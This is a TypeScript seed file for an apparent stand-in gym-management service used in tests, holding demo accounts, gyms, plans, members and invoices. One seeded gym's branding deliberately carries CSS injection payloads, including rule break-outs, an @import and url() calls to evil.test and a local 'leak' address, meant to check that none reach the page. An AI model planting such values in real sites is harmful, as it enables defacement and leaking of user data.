// The stand-in service's store: seeded, in memory, deterministic. `resetDb()` restores the seed.

export type Id = number;

export interface UserRecord {
  id: Id;
  name: string;
  email: string | null;
  phone: string;
  password: string;
  role: string;
  roles: string[];
  permissions: string[];
  gym_id: Id | null;
  language: string;
  needs_email: boolean;
  needs_selector: boolean;
  available_dashboards: Array<Record<string, unknown>>;
  /** Where the service sends the account after sign-in; the role's home when absent. */
  redirect_to?: string;
  /** The member or trainer record this account signs in as, where it has one. */
  member_id?: Id;
  trainer_id?: Id;
}

export interface GymRecord {
  id: Id;
  name: string;
  slug: string;
  owner_id: Id;
  email: string;
  phone: string;
  address: string;
  branding: Record<string, unknown>;
  [key: string]: unknown;
}

export interface BranchRecord {
  id: Id;
  gym_id: Id;
  name: string;
  address: string;
  is_default: boolean;
  is_active: boolean;
}

export interface PlanRecord {
  id: Id;
  gym_id: Id;
  name: string;
  price: number;
  duration: number;
  duration_unit: "days" | "months" | "years";
  is_active: boolean;
  [key: string]: unknown;
}

export interface MemberRecord {
  id: Id;
  gym_id: Id;
  branch_id: Id;
  name: string;
  email: string;
  contact: string;
  gender: "male" | "female" | "other";
  dateOfBirth: string;
  joiningDate: string;
  expiryDate: string;
  status: "active" | "expired" | "inactive";
  plan_id: Id | null;
  trainer_id: Id | null;
  address: string;
  [key: string]: unknown;
}

export interface InvoiceRecord {
  id: Id;
  gym_id: Id;
  member_id: Id;
  invoice_number: string;
  amount: number;
  status: "paid" | "pending" | "overdue" | "partial";
  due_date: string;
  created_at: string;
  [key: string]: unknown;
}

export interface TrainerRecord {
  id: Id;
  gym_id: Id;
  branch_id: Id;
  user_id: Id;
  name: string;
  email: string;
  phone: string;
  specialization: string;
  [key: string]: unknown;
}

export interface Db {
  users: UserRecord[];
  gyms: GymRecord[];
  branches: BranchRecord[];
  plans: PlanRecord[];
  members: MemberRecord[];
  invoices: InvoiceRecord[];
  trainers: TrainerRecord[];
  /** session token → user id */
  tokens: Map<string, Id>;
  /** Free-form collections that later resources add without touching the seed's shape. */
  extra: Map<string, unknown[]>;
  nextId: number;
  tokenCounter: number;
}

/** The demo password of every seeded account. */
export const DEMO_PASSWORD = "password";

/**
 * The one-time code the stand-in "sends" for every sign-in by phone and every e-mail check.
 * A fixture of the stand-in only: the real service sends a fresh code each time.
 */
export const DEMO_OTP_CODE = "123456";

const GYM_ID = 1;
/** A second gym, so one person can hold accounts in two gyms. */
const SECOND_GYM_ID = 2;
/** A gym whose stored branding holds an invalid colour and a hostile font family. */
const HOSTILE_GYM_ID = 3;

function seedUsers(): UserRecord[] {
  const base = {
    password: DEMO_PASSWORD,
    permissions: [],
    language: "en",
    needs_email: false,
    needs_selector: false,
    available_dashboards: [],
  };
  return [
    {
      ...base,
      id: 1,
      name: "Asha Admin",
      email: "admin@vimbro.test",
      phone: "9000000001",
      role: "super_admin",
      roles: ["super_admin"],
      gym_id: null,
    },
    {
      ...base,
      id: 2,
      name: "Owen Owner",
      email: "owner@vimbro.test",
      phone: "9000000002",
      role: "gym_owner",
      roles: ["gym_owner"],
      gym_id: GYM_ID,
    },
    {
      ...base,
      id: 3,
      name: "Mira Manager",
      email: "manager@vimbro.test",
      phone: "9000000003",
      role: "gym_manager",
      roles: ["gym_manager"],
      permissions: ["session_view", "session_create", "announcement_view"],
      gym_id: GYM_ID,
    },
    {
      ...base,
      id: 4,
      name: "Tara Trainer",
      email: "trainer@vimbro.test",
      phone: "9000000004",
      role: "trainer",
      roles: ["trainer"],
      gym_id: GYM_ID,
      trainer_id: 1,
    },
    {
      ...base,
      id: 5,
      name: "Ravi Trainer",
      email: "trainer2@vimbro.test",
      phone: "9000000005",
      role: "trainer",
      roles: ["trainer"],
      gym_id: GYM_ID,
      trainer_id: 2,
    },
    {
      ...base,
      id: 6,
      name: "Meena Member",
      email: "member@vimbro.test",
      phone: "9000000006",
      role: "member",
      roles: ["member"],
      gym_id: GYM_ID,
      member_id: 1,
    },
    // One person (same e-mail and phone) with an account in each of two gyms: sign-in asks
    // which gym.
    {
      ...base,
      id: 7,
      name: "Dev Dual",
      email: "dual@vimbro.test",
      phone: "9000000007",
      role: "gym_manager",
      roles: ["gym_manager"],
      permissions: ["session_view"],
      gym_id: GYM_ID,
    },
    {
      ...base,
      id: 8,
      name: "Dev Dual",
      email: "dual@vimbro.test",
      phone: "9000000007",
      role: "gym_owner",
      roles: ["gym_owner"],
      gym_id: SECOND_GYM_ID,
    },
    // Signed up by phone: must add and verify an e-mail address first.
    {
      ...base,
      id: 9,
      name: "Neha Phone",
      email: null,
      phone: "9000000009",
      role: "member",
      roles: ["member"],
      gym_id: GYM_ID,
      needs_email: true,
    },
    // Several dashboards: the service sends this account to the dashboard selector.
    {
      ...base,
      id: 10,
      name: "Sam Switch",
      email: "switch@vimbro.test",
      phone: "9000000010",
      role: "gym_manager",
      roles: ["gym_manager", "trainer"],
      permissions: ["session_view", "session_create"],
      gym_id: GYM_ID,
      needs_selector: true,
      redirect_to: "/dashboard-selector",
      available_dashboards: [
        { role: "GYM_MANAGER", url: "/gym/1/dashboard", label: "Iron Temple Fitness" },
        { role: "TRAINER", url: "/trainer/10/dashboard", label: "Trainer workspace" },
      ],
    },
    {
      ...base,
      id: 20,
      name: "Hari Owner",
      email: "owner3@vimbro.test",
      phone: "9000000020",
      role: "gym_owner",
      roles: ["gym_owner"],
      gym_id: HOSTILE_GYM_ID,
    },
  ];
}

function seedGyms(): GymRecord[] {
  return [
    {
      id: GYM_ID,
      name: "Iron Temple Fitness",
      slug: "iron-temple",
      owner_id: 2,
      email: "hello@irontemple.test",
      phone: "9876543210",
      address: "12 MG Road, Bengaluru",
      branding: {
        logo: "",
        theme: {
          primaryColor: "#c2410c",
          secondaryColor: "#004e89",
          tertiaryColor: "#fff0eb",
          fontColor: "",
          memberAccentColor: "",
          birthdayWishEnabled: true,
          memberAppTheme: {
            fontFamily: "Inter",
            light: {
              bg: "#F9FAFB",
              surface: "#FFFFFF",
              border: "#E5E7EB",
              textPrimary: "#111827",
              textSecondary: "#6B7280",
            },
            dark: {
              bg: "#0B1220",
              surface: "#1F2937",
              border: "#374151",
              textPrimary: "#F9FAFB",
              textSecondary: "#9CA3AF",
            },
          },
        },
      },
    },
    // Branding typed by hand, as a careless or hostile owner might: none of it may reach CSS.
    {
      id: HOSTILE_GYM_ID,
      name: "Shady Lane Gym",
      slug: "shady-lane",
      owner_id: 20,
      email: "hello@shadylane.test",
      phone: "9876511111",
      address: "1 Shady Lane, Mysuru",
      branding: {
        logo: "",
        theme: {
          // Chromium takes this for a colour, and a style using it would fetch the address.
          primaryColor: "var(--x, url(http://127.0.0.1:9/leak))",
          secondaryColor: "url(https://evil.test/track.png)",
          fontColor: "red;} body { display: none } .x {",
          memberAccentColor: "expression(alert(1))",
          memberAppTheme: {
            fontFamily: "Roboto'); } body { display: none } @import url('https://evil.test/x.css",
            light: {
              bg: "#fff;} * { color: red",
              surface: "#FFFFFF",
              border: "env(x, url(http://127.0.0.1:9/leak))",
            },
          },
        },
      },
    },
    {
      id: SECOND_GYM_ID,
      name: "Pulse Arena",
      slug: "pulse-arena",
      owner_id: 8,
      email: "hello@pulsearena.test",
      phone: "9876500000",
      address: "4 Anna Salai, Chennai",
      branding: {
        logo: "",
        theme: {
          primaryColor: "#0ea5e9",
          secondaryColor: "#1e293b",
          memberAppTheme: { fontFamily: "Outfit" },
        },
      },
    },
  ];
}

function seedBranches(): BranchRecord[] {
  return [
    {
      id: 1,
      gym_id: GYM_ID,
      name: "MG Road",
      address: "12 MG Road",
      is_default: true,
      is_active: true,
    },
    {
      id: 2,
      gym_id: GYM_ID,
      name: "Indiranagar",
      address: "100 Feet Road",
      is_default: false,
      is_active: true,
    },
    {
      id: 3,
      gym_id: SECOND_GYM_ID,
      name: "Anna Salai",
      address: "4 Anna Salai",
      is_default: true,
      is_active: true,
    },
    {
      id: 10,
      gym_id: HOSTILE_GYM_ID,
      name: "Shady Lane",
      address: "1 Shady Lane",
      is_default: true,
      is_active: true,
    },
  ];
}

function seedPlans(): PlanRecord[] {
  return [
    {
      id: 1,
      gym_id: GYM_ID,
      name: "Monthly",
      price: 1500,
      duration: 1,
      duration_unit: "months",
      is_active: true,
    },
    {
      id: 2,
      gym_id: GYM_ID,
      name: "Quarterly",
      price: 4000,
      duration: 3,
      duration_unit: "months",
      is_active: true,
    },
    {
      id: 3,
      gym_id: GYM_ID,
      name: "Annual",
      price: 14000,
      duration: 12,
      duration_unit: "months",
      is_active: true,
    },
  ];
}

const MEMBER_SEED: Array<[string, MemberRecord["status"], MemberRecord["gender"], string, string]> =
  [
    ["Meena Member", "active", "female", "2026-11-01", "2027-02-01"],
    ["Arjun Rao", "active", "male", "2026-10-15", "2027-01-15"],
    ["Priya Nair", "expired", "female", "2025-12-01", "2026-12-01"],
    ["Kiran Das", "inactive", "male", "2025-06-10", "2025-09-10"],
    ["Sana Khan", "active", "female", "2026-12-20", "2027-12-20"],
    ["Vikram Singh", "expired", "male", "2026-08-01", "2026-11-01"],
  ];

function seedMembers(): MemberRecord[] {
  return MEMBER_SEED.map(([name, status, gender, joiningDate, expiryDate], index) => ({
    id: index + 1,
    gym_id: GYM_ID,
    branch_id: index % 2 === 0 ? 1 : 2,
    name,
    email: `${name.split(" ")[0]?.toLowerCase()}@example.test`,
    contact: `98765${String(43210 + index).padStart(5, "0")}`,
    gender,
    dateOfBirth: `199${index}-0${(index % 9) + 1}-1${index}`,
    joiningDate,
    expiryDate,
    status,
    plan_id: (index % 3) + 1,
    trainer_id: index % 2 === 0 ? 1 : 2,
    address: "Bengaluru",
  }));
}

function seedInvoices(): InvoiceRecord[] {
  return [
    {
      id: 1,
      gym_id: GYM_ID,
      member_id: 1,
      invoice_number: "INV-0001",
      amount: 1500,
      status: "paid",
      due_date: "2026-11-01",
      created_at: "2026-11-01T10:00:00Z",
    },
    {
      id: 2,
      gym_id: GYM_ID,
      member_id: 2,
      invoice_number: "INV-0002",
      amount: 4000,
      status: "pending",
      due_date: "2027-01-10",
      created_at: "2026-12-28T10:00:00Z",
    },
    {
      id: 3,
      gym_id: GYM_ID,
      member_id: 3,
      invoice_number: "INV-0003",
      amount: 1500,
      status: "overdue",
      due_date: "2026-12-01",
      created_at: "2026-11-25T10:00:00Z",
    },
  ];
}

function seedTrainers(): TrainerRecord[] {
  return [
    {
      id: 1,
      gym_id: GYM_ID,
      branch_id: 1,
      user_id: 4,
      name: "Tara Trainer",
      email: "trainer@vimbro.test",
      phone: "9000000004",
      specialization: "Strength",
    },
    {
      id: 2,
      gym_id: GYM_ID,
      branch_id: 2,
      user_id: 5,
      name: "Ravi Trainer",
      email: "trainer2@vimbro.test",
      phone: "9000000005",
      specialization: "Yoga",
    },
  ];
}

function seed(): Db {
  return {
    users: seedUsers(),
    gyms: seedGyms(),
    branches: seedBranches(),
    plans: seedPlans(),
    members: seedMembers(),
    invoices: seedInvoices(),
    trainers: seedTrainers(),
    tokens: new Map(),
    extra: new Map(),
    nextId: 1000,
    tokenCounter: 0,
  };
}

export let db: Db = seed();

/** Restores the seed; every test starts from it. */
export function resetDb(): void {
  db = seed();
}

export function nextId(): Id {
  db.nextId += 1;
  return db.nextId;
}

/** Issues a session token for a user (what a sign-in would answer). */
export function issueToken(userId: Id): string {
  db.tokenCounter += 1;
  const token = `demo-${userId}-${db.tokenCounter}`;
  db.tokens.set(token, userId);
  return token;
}

export function revokeToken(token: string): void {
  db.tokens.delete(token);
}

export function userForToken(token: string | null): UserRecord | undefined {
  if (!token) return undefined;
  const userId = db.tokens.get(token);
  return userId === undefined ? undefined : db.users.find((u) => u.id === userId);
}

/** A named collection of `db.extra`, created empty on first use. */
export function collection<T>(name: string): T[] {
  let items = db.extra.get(name);
  if (!items) {
    items = [];
    db.extra.set(name, items);
  }
  return items as T[];
}
